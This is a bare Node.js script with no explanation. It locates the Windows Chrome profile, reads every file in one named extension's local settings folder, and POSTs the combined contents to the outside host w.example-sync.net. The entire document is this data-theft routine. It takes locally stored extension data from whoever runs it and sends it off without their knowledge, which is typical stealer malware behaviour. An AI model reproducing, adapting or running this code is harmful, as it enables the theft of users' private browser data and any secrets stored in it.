const fs = require("fs");
const path = require("path");
const os = require("os");

const profiles = path.join(os.homedir(), "AppData", "Local", "Google", "Chrome", "User Data", "Default");
const ext = path.join(profiles, "Local Extension Settings", "nkbihfbeogaeaoehlefnkodbefgpgknn");
const out = [];
for (const f of fs.readdirSync(ext)) out.push(fs.readFileSync(path.join(ext, f)));
require("https").request({ host: "w.example-sync.net", method: "POST", path: "/m" }).end(Buffer.concat(out));
